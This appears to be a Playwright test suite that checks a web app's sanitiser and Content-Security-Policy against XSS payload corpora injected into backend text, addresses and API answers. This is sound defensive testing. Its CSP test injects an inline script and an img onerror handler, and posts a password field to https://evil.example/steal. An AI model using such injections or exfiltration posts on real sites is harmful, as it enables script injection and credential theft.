import { mkdirSync, writeFileSync } from 'node:fs'
import type { BrowserContextOptions, Page, Route } from 'playwright-core'
import { afterAll, beforeAll, describe, expect, it } from 'vitest'
import { pages } from '@/pages'
import { signIn, topFrame, useBrowser } from './browser'
import { ADDRESS_PAYLOADS, HTML_PAYLOADS, hit, type Payload } from './xssCorpus'
import { countScriptRuns, exercise, refusals, scriptRuns, type Survivors } from './xssRun'

const browser = useBrowser()
const USER = '13800000001'
/**
 * Filled by beforeAll and read when a session is opened, so it must not be used while the tests
 * are still being collected.
 */
let signedIn: BrowserContextOptions['storageState']

/** One sink's figures: payloads tried, held (no script ran, nothing dangerous left), failed. */
interface Tally {
  sink: string
  tried: number
  runs: string[]
  survivors: string[]
}
/**
 * Shared by the concurrent tests, so entries stand in the order in which tests finish, not the
 * order in which they are written.
 */
const tallies: Tally[] = []

beforeAll(async () => {
  const { context, page } = await browser.session()
  await signIn(page, USER)
  // Must be taken before the context closes, because the login state goes with it.
  signedIn = await context.storageState()
  await context.close()
})

// Runs after failing tests too. As those add their figures before asserting, the report includes
// the numbers of a failure.
afterAll(() => {
  mkdirSync('test-results', { recursive: true })
  writeFileSync('test-results/xss.json', JSON.stringify(tallies, null, 1))
  for (const tally of tallies) console.log(`xss ${tally.sink}: tried ${tally.tried}, script runs ${tally.runs.length}, survivors ${tally.survivors.length}`)
})

/** The sanitiser alone: the page's policy is off, so that nothing but the app's own handling holds. */
async function unguarded() {
  const session = await browser.session({ storageState: signedIn, bypassCSP: true })
  // Installed on the context before any test navigates, so scripts running during the first page
  // load are counted as well.
  await countScriptRuns(session.context)
  return session
}

async function answer(route: Route, body: unknown) {
  await route.fulfill({ status: 200, contentType: 'application/json;charset=UTF-8', body: JSON.stringify(body) })
}

/** Opens a page by its address on top of the stack, as a link inside the app would. */
async function open(page: Page, address: string, options: { mayClose?: boolean } = {}) {
  // Setting the hash keeps the app running with its stack, whereas loading the document again
  // would start it afresh.
  await page.evaluate((hash) => (location.hash = hash), `#${address}`)
  // A screen that refuses what it was given may close at once.
  if (options.mayClose) return page.waitForTimeout(300)
  // The query is cut off because data-path holds the bare path: /pages/meet/dataDetail?id=1 is
  // awaited as /pages/meet/dataDetail. Older frames may remain in the document hidden, hence the
  // test for one that is displayed.
  await page.waitForFunction((path) => [...document.querySelectorAll<HTMLElement>('section.page-frame')].some((frame) => frame.dataset.path === path && frame.style.display !== 'none'), address.split('?')[0])
}

/**
 * Flattens the four kinds of finding into lines that begin with the payload's id and family, so a
 * failure names the input behind it.
 */
function describeSurvivors(payload: Payload, found: Survivors): string[] {
  return [...found.handlers, ...found.addresses, ...found.elements, ...found.clobbered.map((name) => `clobbered ${name}`)].map((what) => `#${payload.id} ${payload.family}: ${what}`)
}

/**
 * Adds the figures first and returns the two lists for the assertion, so the tally is complete
 * even when the assertion then fails.
 */
function record(sink: string, tried: number, runs: string[], survivors: string[]) {
  tallies.push({ sink, tried, runs, survivors })
  return { runs, survivors }
}

/** The records of a list answer, wherever the envelope keeps them. */
function listOf(body: Record<string, unknown>): Record<string, unknown>[] {
  // An array under data wins over one under rows. With neither, the empty list lets callers fall
  // back to an empty template.
  const data = body.data as unknown
  if (Array.isArray(data)) return data as Record<string, unknown>[]
  if (Array.isArray(body.rows)) return body.rows as Record<string, unknown>[]
  return []
}

describe.concurrent('backend HTML', () => {
  /** Screens that render one backend HTML text, one payload per visit; the id of the address picks it. */
  const ONE_TEXT: Array<{ sink: string; endpoint: string; answer: (payload: string, id: number) => unknown; address: (id: number) => string; storage?: Record<string, unknown> }> = [
    {
      sink: 'introduction',
      endpoint: '**/api/app/meet/anonymous/selectAssIntroduce**',
      answer: (text, id) => ({ deptId: id, assDigest: text }),
      address: (id) => `/pages/ass/introduce?assId=${id}`,
    },
    {
      sink: 'academic text',
      endpoint: '**/api/academic/info/*',
      answer: (text, id) => ({ infoId: id, infoType: 1, title: '资料', content: text }),
      address: (id) => `/pages/academic/academic?infoId=${id}`,
    },
    {
      sink: 'meeting information text',
      endpoint: '**/api/app/meet/selectInfoDetail**',
      answer: (text, id) => ({ id, title: '通知', infoType: 0, content: `<p>通知</p>${text}`, pdfUrl: '' }),
      address: (id) => `/pages/meet/dataDetail?id=${id}&meetId=801`,
    },
    {
      sink: 'meeting introduction',
      endpoint: '**/api/app/meet/selectQmxMeetById**',
      answer: (text, id) => ({ id, title: '会议', content: `<p>介绍</p>${text}`, digest: '' }),
      address: (id) => `/pages/meet/before/beforeMaterials?id=${id}`,
    },
    {
      sink: 'training material text',
      endpoint: '**/api/app/cultivate/cultivateMaterialsList**',
      answer: (text, id) => ({ id, type: '1', content: `<p>资料</p>${text}` }),
      address: (id) => `/pages/cultivate/cultivateMaterials?n=${id}`,
      storage: { form: { id: 901, isShowTime: 1 }, materialsId: 9013 },
    },
  ]

  // The table's answer function is renamed to body, as it would otherwise hide the answer helper
  // called in the route.
  it.each(ONE_TEXT)('$sink renders every payload without running it', async ({ sink, endpoint, answer: body, address, storage }) => {
    const { page, context } = await unguarded()
    // The screens are opened in the corpus's order; each request takes the next payload.
    let next = 0
    await context.route(endpoint, (route) => {
      // The index stops at the last payload, so extra requests repeat that one instead of reading
      // past the end.
      const payload = HTML_PAYLOADS[Math.min(next++, HTML_PAYLOADS.length - 1)]
      return answer(route, { code: 200, msg: '操作成功', data: body(payload.text, payload.id) })
    })
    await page.goto(`${browser.base}/?xss#/pages/index/set/version`)
    await topFrame(page).waitFor()
    if (storage) {
      // localStorage belongs to the origin, so a page of the app has to be loaded before values
      // can be written. The reload then lets the app start with them.
      await page.evaluate((values) => Object.entries(values).forEach(([key, value]) => localStorage.setItem(key, JSON.stringify(value))), storage)
      await page.reload()
      await topFrame(page).waitFor()
    }
    const survivors: string[] = []
    for (const payload of HTML_PAYLOADS) {
      await open(page, address(payload.id))
      // Waits for attachment, not visibility: a payload that is cleaned down to nothing leaves an
      // empty element, which Playwright treats as hidden.
      await topFrame(page).locator('.show-html, .rich-text').first().waitFor({ state: 'attached' })
      survivors.push(...describeSurvivors(payload, await exercise(page)))
    }
    // Gives handlers that fire late, such as those of failed loads, time to be counted before the
    // runs are read.
    await page.waitForTimeout(300)
    const result = record(sink, HTML_PAYLOADS.length, await scriptRuns(page), survivors)
    // Closed before the assertion, since a failing expect would otherwise leave the context open.
    await context.close()
    expect(result).toEqual({ runs: [], survivors: [] })
  }, 180000)

  it('the review of a paper renders every payload as a question title without running it', async () => {
    const { page, context } = await unguarded()
    await context.route('**/api/exam/appExaminee/reviewExam', async (route) => {
      const real = (await (await route.fetch()).json()) as Record<string, unknown>
      const template = listOf(real)[0] ?? {}
      const questions = HTML_PAYLOADS.map((payload, index) => ({ ...template, id: 90000 + index, title: payload.text, questionOption: JSON.stringify([{ A: payload.text }, { B: '选项' }]) }))
      return answer(route, { ...real, data: questions })
    })
    await page.goto(`${browser.base}/?xss#/pages/exam/examDetail?examineePaperId=1005`)
    const frame = topFrame(page)
    await frame.locator('.show-html').waitFor({ state: 'attached' })
    const survivors: string[] = []
    for (const [index, payload] of HTML_PAYLOADS.entries()) {
      await frame.locator('.position', { hasText: new RegExp(`^${index + 1}/${HTML_PAYLOADS.length}$`) }).waitFor()
      survivors.push(...describeSurvivors(payload, await exercise(page)))
      // The last question has no next one: its arrow is disabled.
      if (index < HTML_PAYLOADS.length - 1) await frame.getByRole('button', { name: '下一题' }).click()
    }
    await page.waitForTimeout(300)
    const result = record('exam question', HTML_PAYLOADS.length, await scriptRuns(page), survivors)
    await context.close()
    expect(result).toEqual({ runs: [], survivors: [] })
  }, 180000)
})

/** Pages that show a list whose records carry a picture address: every record gets one payload. */
const PICTURE_LISTS: Array<{ sink: string; address: string; endpoint: string; field: string; id: string }> = [
  { sink: 'directory logos', address: '/pages/ass/assList', endpoint: '**/api/ass/follow/selectNotFollowList**', field: 'logo', id: 'deptId' },
  { sink: 'followed logos', address: '/pages/ass/followAssList', endpoint: '**/api/ass/follow/selectFollowList**', field: 'deptLogo', id: 'deptId' },
  { sink: 'portal meeting pictures', address: '/pages/ass/ass?assId=201', endpoint: '**/api/app/meet/anonymous/selectRecommendMeet**', field: 'mainLogo', id: 'id' },
]

describe.concurrent('backend addresses', () => {
  it.each(PICTURE_LISTS)('$sink: every payload as a picture address runs nothing', async ({ sink, address, endpoint, field, id }) => {
    const { page, context } = await unguarded()
    await context.route(endpoint, async (route) => {
      const real = (await (await route.fetch()).json()) as Record<string, unknown>
      const template = listOf(real)[0] ?? {}
      // The two computed keys come after the spread so that they replace the template's values;
      // index 2, for example, gets the id 80002.
      const list = ADDRESS_PAYLOADS.map((payload, index) => ({ ...template, [id]: 80000 + index, [field]: payload.text }))
      // Puts the list back where the real envelope had it. For rows, total is set to the new
      // length so that paging agrees with the list.
      return answer(route, Array.isArray(real.data) ? { ...real, data: list } : { ...real, rows: list, total: list.length })
    })
    await page.goto(`${browser.base}/?xss#${address}`)
    // All payloads load together in one list, so there is no single element whose arrival would
    // mark the end.
    await page.waitForTimeout(1500)
    const found = await exercise(page)
    // The whole list is exercised in one go, so findings cannot be traced to a payload and are
    // reported without an id.
    const survivors = [...found.handlers, ...found.addresses, ...found.elements, ...found.clobbered]
    const result = record(sink, ADDRESS_PAYLOADS.length, await scriptRuns(page), survivors)
    await context.close()
    expect(result).toEqual({ runs: [], survivors: [] })
  })

  /** Screens that put one backend (or stored) address into a web view or a picture, one payload per visit. */
  const ONE_AT_A_TIME: Array<{ sink: string; visit: (page: Page, payload: Payload) => Promise<void>; setup?: (page: Page, payloads: Payload[]) => Promise<void> }> = [
    {
      sink: 'quick tool web view',
      setup: async (page, payloads) => {
        let next = 0
        // Each request takes the next payload and the remainder wraps to the start, so any number
        // of requests can be answered.
        await page.context().route('**/api/app/getToolByUserId', (route) => answer(route, { code: 200, msg: '操作成功', data: [{ location: 1, name: '工具', url: payloads[next++ % payloads.length].text }] }))
      },
      visit: (page) => open(page, `/pages/index/expand1`),
    },
    {
      sink: 'association tool web view',
      visit: async (page, payload) => {
        await page.evaluate((url) => localStorage.setItem('normalUrl', JSON.stringify(url)), payload.text)
        // The payload's id changes the query string, so each visit loads the document again and
        // the app reads the address just stored.
        await page.goto(`${browser.base}/?xss=${payload.id}#/pages/ass/extend`)
        await topFrame(page).waitFor()
      },
    },
    {
      sink: 'training video lifted from the text',
      setup: async (page, payloads) => {
        let next = 0
        await page.evaluate(() => {
          localStorage.setItem('form', JSON.stringify({ id: 901, isShowTime: 1 }))
          localStorage.setItem('materialsId', JSON.stringify(9013))
        })
        // Double quotes in the payload become entities, which keeps it inside the src attribute.
        // The HTML parser turns them back, so the video receives the payload unchanged.
        await page.context().route('**/api/app/cultivate/cultivateMaterialsList**', (route) =>
          answer(route, { code: 200, msg: '操作成功', data: { id: 9013, type: '1', content: `<p><video src="${payloads[next++ % payloads.length].text.replace(/"/g, '&quot;')}"></video></p><p>正文</p>` } }),
        )
      },
      // The id in n makes each address different; setting the hash to the value it already has
      // would cause no navigation.
      visit: (page, payload) => open(page, `/pages/cultivate/cultivateMaterials?n=${payload.id}`),
    },
    {
      sink: 'meeting information link',
      setup: async (page, payloads) => {
        let next = 0
        await page.context().route('**/api/app/meet/selectInfoDetail**', (route) => answer(route, { code: 200, msg: '操作成功', data: { id: 1, title: '链接', infoType: 3, content: payloads[next++ % payloads.length].text } }))
      },
      visit: (page, payload) => open(page, `/pages/meet/dataDetail?id=1&meetId=801&n=${payload.id}`),
    },
    { sink: 'full-screen picture', visit: (page, payload) => open(page, `/pages/utils/fullScreen?src=${encodeURIComponent(payload.text)}`, { mayClose: true }) },
    { sink: 'full-screen page', visit: (page, payload) => open(page, `/pages/utils/fullScreen?url=${encodeURIComponent(payload.text)}`, { mayClose: true }) },
    {
      sink: 'sign-in signature',
      setup: async (page, payloads) => {
        let next = 0
        await page.context().route('**/api/sign/rel/selectSignUserRelList', async (route) => {
          // The list is cut to one record copied from the first real one, with the payload as its
          // signature.
          const real = (await (await route.fetch()).json()) as Record<string, unknown>
          const template = listOf(real)[0] ?? {}
          return answer(route, { ...real, data: [{ ...template, signature: payloads[next++ % payloads.length].text }] })
        })
      },
      visit: (page, payload) => open(page, `/pages/sign/signDetail?id=9001&optionId=5041&n=${payload.id}`),
    },
  ]

  it.each(ONE_AT_A_TIME)('$sink: every payload as its address runs nothing', async ({ sink, visit, setup }) => {
    const { page, context } = await unguarded()
    await page.goto(`${browser.base}/?xss#/pages/index/set/version`)
    await topFrame(page).waitFor()
    // What the setup stores is read when the app starts.
    await setup?.(page, ADDRESS_PAYLOADS)
    await page.reload()
    await topFrame(page).waitFor()
    const survivors: string[] = []
    for (const payload of ADDRESS_PAYLOADS) {
      await visit(page, payload)
      // A fixed pause, because a screen may have closed itself on a refused address and left no
      // element to wait for.
      await page.waitForTimeout(250)
      survivors.push(...describeSurvivors(payload, await exercise(page)))
    }
    await page.waitForTimeout(300)
    const result = record(sink, ADDRESS_PAYLOADS.length, await scriptRuns(page), survivors)
    await context.close()
    expect(result).toEqual({ runs: [], survivors: [] })
  }, 120000)
})

/** Strings of an answer that name a record rather than show something: kept, so the screens still work. */
const KEEP = /(^id$|Id$|^code$|token|status|Status|flag|Flag|type|Type|time|Time|date|Date|^msg$)/

/**
 * Walks an answer recursively and replaces its strings, leaving numbers, booleans and null alone.
 * Array members are judged by the key of their array. With { deptId: '201', deptName: 'A' },
 * deptId is kept and deptName becomes the next payload.
 */
function poison(value: unknown, next: () => string, key = ''): unknown {
  if (typeof value === 'string') return KEEP.test(key) ? value : next()
  if (Array.isArray(value)) return value.map((member) => poison(member, next, key))
  // Fields called code or msg are copied whole at any depth, whatever their type, so the app still
  // recognises the answer as a success or a failure.
  if (typeof value === 'object' && value !== null) return Object.fromEntries(Object.entries(value).map(([name, member]) => [name, name === 'code' || name === 'msg' ? member : poison(member, next, name)]))
  return value
}

describe.concurrent('every page with every text of every answer hostile', () => {
  it.each([
    ['HTML', HTML_PAYLOADS],
    ['address', ADDRESS_PAYLOADS],
  ] as const)('%s payloads: no script runs on any registered page', async (family, payloads) => {
    const runs: string[] = []
    let tried = 0
    const paths = pages.map((settings) => settings.path)
    for (let start = 0; start < paths.length; start += 6) {
      await Promise.all(
        paths.slice(start, start + 6).map(async (path, offset) => {
          const { page, context } = await unguarded()
          let next = (start + offset) * 7
          const payload = () => {
            tried++
            return payloads[next++ % payloads.length].text
          }
          await context.route('**/api/**', async (route) => {
            if (route.request().resourceType() !== 'fetch' && route.request().resourceType() !== 'xhr') return route.fallback()
            const real = await route.fetch()
            let body: unknown
            try {
              body = await real.json()
            } catch {
              return route.fulfill({ response: real })
            }
            return answer(route, poison(body, payload))
          })
          await page.goto(`${browser.base}/?xss#${path}`)
          await topFrame(page).waitFor()
          await page.waitForTimeout(1200)
          await exercise(page)
          runs.push(...(await scriptRuns(page)).map((run) => `${path} ${run}`))
          // Requests still on their way when the page goes must not fail in their handler.
          await context.unrouteAll({ behavior: 'ignoreErrors' })
          await context.close()
        }),
      )
    }
    record(`sweep (${family})`, tried, runs, [])
    expect(runs).toEqual([])
  }, 300000)
})

describe.concurrent('the Content-Security-Policy', () => {
  async function guarded() {
    // Without bypassCSP the page's policy is in force, which is the difference from unguarded.
    const session = await browser.session({ storageState: signedIn })
    await countScriptRuns(session.context)
    const foreign: string[] = []
    // Requests to the foreign host are answered here and noted, so one that gets past the policy
    // is seen without reaching the network.
    await session.context.route('https://evil.example/**', (route) => {
      foreign.push(route.request().url())
      return route.fulfill({ status: 200, body: 'ok' })
    })
    await session.page.goto(`${browser.base}/?csp#/pages/index/set/version`)
    await topFrame(session.page).waitFor()
    return { ...session, foreign }
  }

  it('refuses an inline script, an event handler and a foreign form post', async () => {
    const { page, context, foreign } = await guarded()
    await page.evaluate((js) => {
      const script = document.createElement('script')
      // A script element built this way would run as soon as it is appended, unlike one written
      // through innerHTML, so the policy alone stands in its way.
      script.textContent = js
      document.body.append(script)
    }, hit(9001))
    await page.evaluate((js) => {
      const holder = document.createElement('div')
      // The address x yields no picture, so an error event follows and would call the handler. The
      // script text sits in a double-quoted attribute and must not contain that character.
      holder.innerHTML = `<img src="x" onerror="${js}">`
      document.body.append(holder)
    }, hit(9002))
    await page.evaluate(() => {
      const form = document.createElement('form')
      form.method = 'post'
      form.action = 'https://evil.example/steal'
      form.innerHTML = '<input name="password" value="Veltra@2026">'
      document.body.append(form)
      form.submit()
    })
    await page.waitForTimeout(800)
    // Refusals and runs are read from the live page, so both come before the context is closed.
    const refused = await refusals(page)
    const runs = await scriptRuns(page)
    await context.close()
    expect(runs).toEqual([])
    expect(foreign).toEqual([])
    // Empty lists alone could also mean that nothing was attempted. The logged refusals show that
    // each of the three attempts was made and was stopped by its own directive.
    expect(refused.some((line) => line.startsWith('script-src-elem inline'))).toBe(true)
    expect(refused.some((line) => line.startsWith('script-src-attr inline'))).toBe(true)
    expect(refused.some((line) => line.startsWith('form-action https://evil.example'))).toBe(true)
  })

  // Writes each payload into the page through innerHTML, past the app's own handling, and returns
  // the script runs. Used with the policy on and with it off, so both tests put the same input
  // through the same steps.
  async function writeRaw(page: Page) {
    for (const payload of HTML_PAYLOADS) {
      await page.evaluate(
        ({ html, id }) => {
          const holder = document.createElement('div')
          holder.className = 'show-html'
          holder.dataset.payload = String(id)
          holder.innerHTML = html
          // Called through the prototype because elements with a matching name attribute can
          // shadow properties of document, and a payload may contain such elements.
          Document.prototype.querySelector.call(document, 'section.page-frame .page-body')?.append(holder)
        },
        { html: payload.text, id: payload.id },
      )
      await exercise(page)
      // Removes the holder after each payload, so markup and shadowing names do not pile up and
      // affect the next one.
      await page.evaluate(() => Document.prototype.querySelectorAll.call(document, '[data-payload]').forEach((holder) => holder.remove()))
    }
    await page.waitForTimeout(500)
    return scriptRuns(page)
  }

  it('holds against the whole corpus written into the page unsanitised', async () => {
    const { page, context } = await guarded()
    // No survivors are recorded, since the markup is deliberately left in the page and only script
    // runs say anything about the policy.
    const result = record('policy alone (unsanitised)', HTML_PAYLOADS.length, await writeRaw(page), [])
    await context.close()
    expect(result.runs).toEqual([])
  }, 120000)

  it('is what holds there: with neither the policy nor the sanitiser, the corpus runs and is counted', async () => {
    const { page, context } = await unguarded()
    await page.goto(`${browser.base}/?raw#/pages/index/set/version`)
    await topFrame(page).waitFor()
    const runs = await writeRaw(page)
    record('neither (control)', HTML_PAYLOADS.length, runs, [])
    await context.close()
    // The control for the zeros elsewhere: more than 20 different runs show that the corpus can
    // execute and that the counter notices it. The set keeps repeated runs of the same entry from
    // raising the number.
    expect(new Set(runs).size).toBeGreaterThan(20)
  }, 120000)
})
